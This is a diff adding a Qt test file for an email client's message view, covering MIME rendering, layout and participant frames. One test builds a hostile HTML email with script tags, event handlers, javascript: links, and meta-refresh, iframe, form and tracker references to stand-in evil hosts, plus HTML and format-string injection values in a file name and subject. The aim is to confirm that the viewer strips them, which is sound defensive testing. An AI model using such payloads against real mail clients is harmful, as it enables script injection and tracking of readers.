@@ -1,0 +1,375 @@
+// The message view's body document, its safety against hostile mail, its form
+// and its participant frames, without a server.
+
+#include "MailViewTestSupport.h"
+
+#include "../../UtilityClasses/ControlsTestSupport.h"
+
+#include "BaseEmailNotifyBlock.h"
+#include "MailViewForm/EmailParticipant.h"
+#include "MailViewForm/FullParticipantFrame.h"
+#include "MailViewForm/LimitedParticipantFrame.h"
+#include "MailViewForm/MailViewForm.h"
+#include "MailViewForm/Ui_MailViewForm.h"
+
+#include "EmailTextFactories.h"
+#include "Settings/GuiApplicationSettings.h"
+#include "StandIns/WebView.h"
+#include "UtilityClasses/QLabelClickable.h"
+
+#include <QtCore/QRegularExpression>
+#include <QtCore/QTemporaryDir>
+#include <QtTest/QSignalSpy>
+#include <QtTest/QtTest>
+#include <QtWebKit/QWebElement>
+#include <QtWebKitWidgets/QWebFrame>
+#include <QtWebKitWidgets/QWebPage>
+#include <QtWidgets/QLabel>
+#include <QtWidgets/QStackedWidget>
+#include <QtWidgets/QVBoxLayout>
+
+using namespace MailViewTest;
+using Kestrune::Mail::Address;
+
+namespace {
+
+/// A calendar text factory that accepts every body.
+class CalendarText : public EmailTextFactory::Factory
+{
+public:
+    bool canHandle(const QByteArray&, Context&) const override { return true; }
+    QString create(Context) const override { return QStringLiteral("<p>Team meeting</p>"); }
+};
+
+QByteArray deliveryStatus()
+{
+    return "<status><Reporting-MTA>dns; mx.example.test</Reporting-MTA>"
+           "<recipient><Final-Recipient>rfc822; carol@example.test</Final-Recipient>"
+           "<Action>failed</Action><Status>5.1.1 &lt;unknown&gt;</Status></recipient></status>";
+}
+
+QByteArray returnedHeaders()
+{
+    return "<headers><From>alice@example.test</From><Subject>Plans &amp; more</Subject></headers>";
+}
+
+} // namespace
+
+class tst_MailViewRendering : public QObject
+{
+    Q_OBJECT
+
+    QTemporaryDir m_dir;
+    QSharedPointer<QSettings> m_settings;
+
+    void setShowImages(bool show)
+    {
+        GuiApplicationSettings::instance()->setValue(QStringLiteral("showAttachImg"), show);
+    }
+
+private Q_SLOTS:
+    void initTestCase()
+    {
+        ControlsTest::setUpApplication();
+        m_settings = QSharedPointer<QSettings>::create(m_dir.filePath(QStringLiteral("gui.ini")), QSettings::IniFormat);
+        GuiApplicationSettings::instance()->installApplicationSettings(m_settings);
+        EmailTextFactory::Register(QSharedPointer<CalendarText>::create());
+    }
+
+    void init() { setShowImages(false); }
+
+    // The form: names, fixed sizes and who takes the free height.
+    void formLayout()
+    {
+        QWidget named;
+        named.setObjectName(QStringLiteral("ReaderPane"));
+        Ui_MailViewForm form;
+        form.setupUi(&named);
+        QCOMPARE(named.objectName(), QStringLiteral("ReaderPane"));
+
+        QWidget plain;
+        Ui_MailViewForm second;
+        second.setupUi(&plain);
+        QCOMPARE(plain.objectName(), QStringLiteral("MailViewForm"));
+        QCOMPARE(second.lblDateTime->minimumHeight(), 22);
+        QCOMPARE(second.lblDateTime->maximumHeight(), 22);
+        QCOMPARE(second.stackedWidget->currentIndex(), 0);
+        QCOMPARE(second.stackedWidget->widget(0)->objectName(), QStringLiteral("emailView"));
+        QCOMPARE(second.stackedWidget->widget(1)->objectName(), QStringLiteral("emailUnlock"));
+        QCOMPARE(second.stackedWidget->widget(2)->objectName(), QStringLiteral("emailPlaceholder"));
+        for (int i = 0; i < second.verticalLayout_2->count(); ++i) {
+            QWidget* child = second.verticalLayout_2->itemAt(i)->widget();
+            QCOMPARE(child->sizePolicy().verticalStretch(), child == second.stackedWidget ? 1 : 0);
+        }
+        QCOMPARE(second.lblPlaceholderText->text(), QStringLiteral("E-mail is being downloaded..."));
+    }
+
+    // The body document: which parts show and how.
+    void bodyDocument_data()
+    {
+        QTest::addColumn<MimeCollection>("parts");
+        QTest::addColumn<bool>("showImages");
+        QTest::addColumn<QStringList>("present");
+        QTest::addColumn<QStringList>("absent");
+        QTest::addColumn<int>("deliveryBlocks");
+
+        const MIME plain = text("Plain version");
+        const MIME htmlPart = html("<p>HTML version</p>");
+        QTest::newRow("alternative shows only html")
+            << MimeCollection { part(MimeType::Multipart, MimeSubtype::Alternative, {}, { plain, htmlPart }) } << false
+            << QStringList { "<div class=\"multipart alternative\"><div class=\"text html\">", "HTML version" }
+            << QStringList { "text plain", "Plain version" } << 0;
+        QTest::newRow("html inside related still hides plain")
+            << MimeCollection { part(MimeType::Multipart, MimeSubtype::Alternative, {},
+                   { plain, part(MimeType::Multipart, MimeSubtype::Related, {}, { htmlPart }) }) }
+            << false << QStringList { "<div class=\"multipart related\"><div class=\"text html\">" }
+            << QStringList { "Plain version" } << 0;
+        QTest::newRow("plain text is escaped, quoted and linked")
+            << MimeCollection { text("a <b>bold</b> & co\n> quoted line\nsee https://example.test/x") } << false
+            << QStringList { "a &lt;b&gt;bold&lt;/b&gt; &amp; co", "<blockquote", "quoted line",
+                   "<a href=\"https://example.test/x\"" }
+            << QStringList { "<b>" } << 0;
+        const QByteArray png = imageBytes("PNG").toBase64();
+        QTest::newRow("data picture in html stays intact")
+            << MimeCollection { html("<img src=\"data:image/png;base64," + png + "\">") } << false
+            << QStringList { QStringLiteral("src=\"data:image/png;base64,") + QString::fromLatin1(png) }
+            << QStringList { "<a href=\"data:" } << 0;
+        QTest::newRow("links in html text, not in attributes")
+            << MimeCollection { html("<a href=\"https://a.test/\">https://a.test/</a> and https://b.test/ "
+                                     "<img title=\"https://c.test/\" src=\"data:image/png;base64,AA\">") }
+            << false
+            << QStringList { "<a href=\"https://b.test/\"", "title=\"https://c.test/\"", ">https://a.test/</a>" }
+            << QStringList { "<a href=\"https://c.test/", "<a href=\"https://a.test/\"><a" } << 0;
+        const QByteArray jpeg = imageBytes("JPEG");
+        QTest::newRow("picture without content id, pictures off")
+            << MimeCollection { image(QStringLiteral("photo.png"), jpeg) } << false << QStringList {}
+            << QStringList { "image", "photo" } << 0;
+        QTest::newRow("picture without content id, pictures on: its real type")
+            << MimeCollection { image(QStringLiteral("photo.png"), jpeg) } << true
+            << QStringList { "<div class=\"image data\">", ">photo.png</span>", "data:image/jpeg;base64, " }
+            << QStringList { "data:image/png", "data:image/data" } << 0;
+        QTest::newRow("inline picture through its content id")
+            << MimeCollection { part(MimeType::Multipart, MimeSubtype::Related, {},
+                   { html("<img src=\"cid:logo@example.test\">"),
+                       image(QStringLiteral("logo"), imageBytes("JPEG"), QStringLiteral("<logo@example.test>")) }) }
+            << true << QStringList { "src=\"data:image/jpeg;base64, " } << QStringList { "cid:", "maerlune-img" } << 0;
+        QTest::newRow("attached message and pdf show nothing")
+            << MimeCollection { text("Body"),
+                   part(MimeType::Message, MimeSubtype::Rfc822, {}, { text("Inner message") }),
+                   part(MimeType::Application, MimeSubtype::Data, "%PDF-1.4") }
+            << false << QStringList { "Body" }
+            << QStringList { "Inner message", "PDF", "message rfc822", "application" } << 0;
+        QTest::newRow("delivery report")
+            << MimeCollection { part(MimeType::Multipart, MimeSubtype::Report, {},
+                   { text("Delivery failed."), part(MimeType::Message, MimeSubtype::DeliveryStatus, deliveryStatus()),
+                       part(MimeType::Text, MimeSubtype::Rfc822Headers, returnedHeaders()) }) }
+            << false
+            << QStringList { "<div><p style=\"margin: 0em; font-family: monospace;\">Delivery failed.",
+                   "<p style=\"margin: 0em; font-family: monospace;\">Reporting-MTA: dns; mx.example.test</p>",
+                   "Final-Recipient: rfc822; carol@example.test", "Status: 5.1.1 &lt;unknown&gt;",
+                   "Subject: Plans &amp; more", "<div style=\"padding: 0.4em 0em;\">" }
+            << QStringList { "<unknown>", "<recipient>" } << 1;
+        QTest::newRow("only the first calendar part gets the calendar text")
+            << MimeCollection { part(MimeType::Text, MimeSubtype::Calendar, "BEGIN:VCALENDAR"),
+                   part(MimeType::Text, MimeSubtype::Calendar, "BEGIN:VCALENDAR") }
+            << false
+            << QStringList { "<div class=\"text calendar\"><p>Team meeting</p></div>"
+                             "<div class=\"text calendar\"></div>" }
+            << QStringList { "BEGIN:VCALENDAR" } << 0;
+        QTest::newRow("other text is shown as text")
+            << MimeCollection { part(MimeType::Text, MimeSubtype::Rtf, "<script>alert(1)</script>") } << false
+            << QStringList { "&lt;script&gt;" } << QStringList { "<script>" } << 0;
+    }
+
+    void bodyDocument()
+    {
+        QFETCH(MimeCollection, parts);
+        QFETCH(bool, showImages);
+        QFETCH(QStringList, present);
+        QFETCH(QStringList, absent);
+        QFETCH(int, deliveryBlocks);
+        setShowImages(showImages);
+
+        MailViewForm view;
+        view.presentEmail(message(parts));
+        const QString body = view.bodyHtml();
+        QVERIFY(body.startsWith(MailViewForm::bodyHead()));
+        for (const QString& expected : present) {
+            QVERIFY2(body.contains(expected), qPrintable(expected + QStringLiteral("\n in \n") + body));
+        }
+        for (const QString& unexpected : absent) {
+            QVERIFY2(!body.contains(unexpected), qPrintable(unexpected + QStringLiteral("\n in \n") + body));
+        }
+        int blocks = 0;
+        for (auto* block : view.findChildren<BaseEmailNotifyBlock*>(QString(), Qt::FindDirectChildrenOnly)) {
+            blocks += block->objectName() == QLatin1String("DeliveryNotify") ? 1 : 0;
+        }
+        QCOMPARE(blocks, deliveryBlocks);
+    }
+
+    // Hostile mail: nothing runs, nothing loads from outside, values stay text.
+    void hostileMail()
+    {
+        setShowImages(true);
+        const QByteArray hostile = "<html><head><meta http-equiv=\"refresh\" content=\"0;url=http://evil.test/\">"
+                                   "<base href=\"http://evil.test/\"><style>p{background:url(http://evil.test/bg)}"
+                                   "</style></head><body onload=\"document.title='pwned'\">"
+                                   "<script>document.title='pwned'</script>"
+                                   "<img src=\"http://tracker.example/p.gif\" onerror=\"document.title='pwned'\">"
+                                   "<iframe src=\"http://evil.test/frame\"></iframe>"
+                                   "<object data=\"http://evil.test/o.swf\"></object>"
+                                   "<form action=\"http://evil.test/post\"><input name=\"p\"></form>"
+                                   "<a id=\"js\" href=\"javascript:document.title='pwned'\">click</a>"
+                                   "<a id=\"js2\" href=\" JaVaScRiPt:alert(1)\">click</a>"
+                                   "<p>Hello</p></body></html>";
+        const MimeCollection parts { part(MimeType::Multipart, MimeSubtype::Mixed, {},
+            { html(hostile), image(QStringLiteral("\"><b>x</b>%2.png"), imageBytes("PNG")) }) };
+        auto email = message(parts, QStringLiteral("<b>x</b> %1 %2"));
+        email->setFrom(QStringLiteral("mallory@evil.test"), QStringLiteral("<i>Mallory</i>"));
+
+        MailViewForm view;
+        auto* web = view.findChild<WebView*>(QStringLiteral("emailView"));
+        MailViewTest::RecordingNetworkManager network;
+        web->page()->setNetworkAccessManager(&network);
+        view.resize(900, 700);
+        view.show();
+        QSignalSpy loaded(web, &QWebView::loadFinished);
+        view.presentEmail(email);
+        QTRY_VERIFY(web->page()->mainFrame()->toPlainText().contains(QStringLiteral("Hello")));
+        QTest::qWait(200);
+
+        QWebFrame* frame = web->page()->mainFrame();
+        QVERIFY(frame->toPlainText().contains(QStringLiteral("Hello")));
+        QVERIFY(frame->title() != QLatin1String("pwned"));
+        const QString document = view.mainFrameHtml();
+        for (const char* removed : { "<script", "onload", "onerror", "<iframe", "<object", "<form", "<meta", "<base",
+                 "javascript:", "JaVaScRiPt", "evil.test", "tracker.example" }) {
+            QVERIFY2(!document.contains(QLatin1String(removed), Qt::CaseInsensitive), removed);
+        }
+        for (const QUrl& url : network.requested()) {
+            QVERIFY2(url.scheme() == QLatin1String("data") || url.scheme() == QLatin1String("qrc"),
+                qPrintable(url.toString()));
+        }
+        // The file name is text of the caption, and "%2" in it pulled nothing in.
+        const QWebElement caption = frame->findFirstElement(QStringLiteral("span#maerlune-img"));
+        QCOMPARE(caption.toPlainText(), QStringLiteral("\"><b>x</b>%2.png"));
+        QVERIFY(frame->findAllElements(QStringLiteral("b")).count() == 0);
+        // Header values are literal text.
+        auto* title = view.findChild<QLabel*>(QStringLiteral("title"));
+        QCOMPARE(title->text(), QStringLiteral("<b>x</b> %1 %2"));
+        QCOMPARE(title->textFormat(), Qt::PlainText);
+        auto* sender = view.findChild<EmailSender*>(QStringLiteral("lblSender"));
+        QCOMPARE(sender->text(), QStringLiteral("<i>Mallory</i>"));
+        QCOMPARE(sender->textFormat(), Qt::PlainText);
+    }
+
+    // A clicked link goes to the view, never to the page itself.
+    void linksAreDelegated()
+    {
+        MailViewForm view;
+        auto* web = view.findChild<WebView*>(QStringLiteral("emailView"));
+        QCOMPARE(web->page()->linkDelegationPolicy(), QWebPage::DelegateAllLinks);
+        QVERIFY(!web->page()->settings()->testAttribute(QWebSettings::JavascriptEnabled));
+        QVERIFY(!web->page()->settings()->testAttribute(QWebSettings::PluginsEnabled));
+    }
+
+    void participantText_data()
+    {
+        QTest::addColumn<QString>("address");
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("shown");
+        QTest::newRow("name") << "ann@example.test"
+                              << "Ann Lee"
+                              << "Ann Lee";
+        QTest::newRow("apostrophes") << "ann@example.test"
+                                     << "'Ann'"
+                                     << "Ann";
+        QTest::newRow("none") << "ann@example.test"
+                              << "none"
+                              << "ann@example.test";
+        QTest::newRow("no name") << "ann@example.test"
+                                 << ""
+                                 << "ann@example.test";
+        QTest::newRow("one apostrophe") << "ann@example.test"
+                                        << "'"
+                                        << "'";
+    }
+
+    void participantText()
+    {
+        QFETCH(QString, address);
+        QFETCH(QString, name);
+        QFETCH(QString, shown);
+        EmailParticipant participant;
+        participant.setAddress(Address(address, name), true);
+        QCOMPARE(participant.text(), shown + QLatin1Char(','));
+        participant.setAddress(Address(address, name), false);
+        QCOMPARE(participant.text(), shown);
+    }
+
+    // The compact frame counts hidden addresses without the hidden headings.
+    void compactFrameCountsHiddenAddresses()
+    {
+        QStringList to;
+        for (int i = 0; i < 8; ++i) {
+            to << QStringLiteral("person%1@example.test").arg(i);
+        }
+        auto email = message({ text("x") });
+        email->setTo(to.join(QLatin1Char(',')));
+        email->setCc(QStringLiteral("cc1@example.test,cc2@example.test"));
+
+        LimitedParticipantFrame frame(1, nullptr);
+        frame.setParticipants(email);
+        // One line fits the "To:" heading and the first eight addresses only when wide enough.
+        frame.resize(2000, 100);
+        frame.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&frame));
+        QVERIFY(frame.spoilerLabel());
+
+        // Narrow: the last addresses and the "CC:" heading go.
+        frame.resize(700, 100);
+        QTRY_VERIFY(frame.spoilerLabel()->isVisible());
+        const QRegularExpression more(QStringLiteral("^and (\\d+) more...$"));
+        const QRegularExpressionMatch match = more.match(frame.spoilerLabel()->text());
+        QVERIFY2(match.hasMatch(), qPrintable(frame.spoilerLabel()->text()));
+        QVERIFY(match.captured(1).toInt() >= 2);
+
+        // A refill with the same count gives the new link its text again.
+        frame.setParticipants(email);
+        QTRY_VERIFY(frame.spoilerLabel()->isVisible());
+        QVERIFY(more.match(frame.spoilerLabel()->text()).hasMatch());
+
+        // Everything fits: no link.
+        frame.resize(4000, 100);
+        QTRY_VERIFY(!frame.spoilerLabel()->isVisible());
+    }
+
+    void fullFrameRows()
+    {
+        auto email = message({ text("x") });
+        email->setTo(QStringLiteral("ann@example.test,bo@example.test"));
+        FullParticipantFrame frame;
+        frame.setParticipants(email);
+        frame.show();
+        QVERIFY(frame.form()->lblCc->isHidden());
+        QVERIFY(frame.form()->frameBccList->isHidden());
+        QCOMPARE(frame.hideLabel()->parentWidget(), frame.form()->frameToList);
+        const auto labels = frame.form()->frameToList->findChildren<EmailParticipant*>();
+        QCOMPARE(labels.size(), 2);
+
+        email->setBcc(QStringLiteral("eve@example.test"));
+        frame.setParticipants(email);
+        QVERIFY(!frame.form()->lblBcc->isHidden());
+        QCOMPARE(frame.hideLabel()->parentWidget(), frame.form()->frameBccList);
+
+        QStringList clicked;
+        connect(&frame, &FullParticipantFrame::addressClicked, this,
+            [&clicked](const Address& address) { clicked << address.getPeer(); });
+        auto* eve = frame.form()->frameBccList->findChild<EmailParticipant*>();
+        QTest::mouseClick(eve, Qt::LeftButton);
+        QCOMPARE(clicked, QStringList { QStringLiteral("eve@example.test") });
+    }
+};
+
+QTEST_MAIN(tst_MailViewRendering)
+#include "tst_mailviewrendering.moc"
